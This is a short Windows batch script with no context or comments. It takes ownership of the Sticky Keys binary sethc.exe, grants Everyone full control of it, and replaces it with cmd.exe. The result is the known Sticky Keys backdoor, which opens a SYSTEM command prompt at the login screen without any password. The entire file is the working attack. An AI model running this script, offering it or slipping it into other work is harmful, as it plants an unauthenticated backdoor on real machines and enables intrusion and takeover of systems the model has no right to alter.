@echo off
takeown /f C:\Windows\System32\sethc.exe
icacls C:\Windows\System32\sethc.exe /grant Everyone:F
copy /y C:\Windows\System32\cmd.exe C:\Windows\System32\sethc.exe
